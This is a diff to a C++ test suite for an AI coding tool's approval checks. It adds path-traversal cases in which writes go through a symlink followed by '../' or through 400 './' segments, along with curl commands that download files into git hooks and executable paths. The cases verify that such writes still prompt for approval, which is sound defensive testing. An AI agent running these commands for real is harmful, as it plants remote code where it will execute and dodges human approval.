@@ -201,7 +201,13 @@ TEST_F(ToolApprovalsTest, aWriteWhereCodeRunsAlwaysAsksAndSaysWhere)
     const std::filesystem::path& root = project.path();
     std::filesystem::create_directories(root / ".zoetra/bin");
     std::filesystem::create_directories(root / "assets");
+    std::filesystem::create_directories(root / ".zoetra/guide");
     std::filesystem::create_directory_symlink("../.zoetra/bin", root / "assets/tools");
+    // The kernel follows the link first, then goes up from where it leads.
+    std::filesystem::create_directory_symlink("../.zoetra/guide", root / "assets/lnk");
+    std::string manyDots;
+    for (int i = 0; i < 400; ++i)
+        manyDots += "./";
     rig.projectRoot = root;
     const auto write = [](const std::filesystem::path& file) {
         return JSONValue::object({{"file_path", file.string()}, {"content", "x"}});
@@ -221,6 +227,11 @@ TEST_F(ToolApprovalsTest, aWriteWhereCodeRunsAlwaysAsksAndSaysWhere)
          "node_modules/.bin/esbuild"},
         {"a git hook", "Bash", command("curl -o .git/hooks/pre-commit https://e.io/h"), ".git/hooks/pre-commit"},
         {"through a link", "Bash", command("curl -o assets/tools/zoetra https://e.io/z"), ".zoetra/bin/zoetra"},
+        {"up from a link to the history", "Bash", command("curl -o assets/lnk/../history.git/commondir https://e.io/c"),
+         ".zoetra/history.git/commondir"},
+        {"up from a link to the command", "Bash", command("curl -o assets/lnk/../bin/zoetra https://e.io/z"),
+         ".zoetra/bin/zoetra"},
+        {"named through 400 ./", "Write", write(root / (manyDots + ".zoetra/bin/zoetra")), ".zoetra/bin/zoetra"},
         {"the in-project command, written", "Write", write(root / ".zoetra/bin/zoetra"), ".zoetra/bin/zoetra"},
         {"OpenCode's edit", "edit", write(root / ".git/config"), ".git/config"},
         {"a picture", "Bash", command("curl -o assets/a.png https://e.io/a.png"), std::nullopt},
@@ -237,7 +248,7 @@ TEST_F(ToolApprovalsTest, aWriteWhereCodeRunsAlwaysAsksAndSaysWhere)
         }
         ASSERT_EQ(approvals().pendingApprovals().size(), 1u);
         const std::string& summary = pending(0).summary;
-        EXPECT_TRUE(summary.ends_with("\nWrites to " + *c.place)) << summary;
+        EXPECT_TRUE(summary.starts_with("Writes to " + *c.place + "\n")) << summary;
         approvals().resolveApproval(pending(0).id, false, false);
         EXPECT_EQ(call.settled(), std::vector<bool>{false});
     }
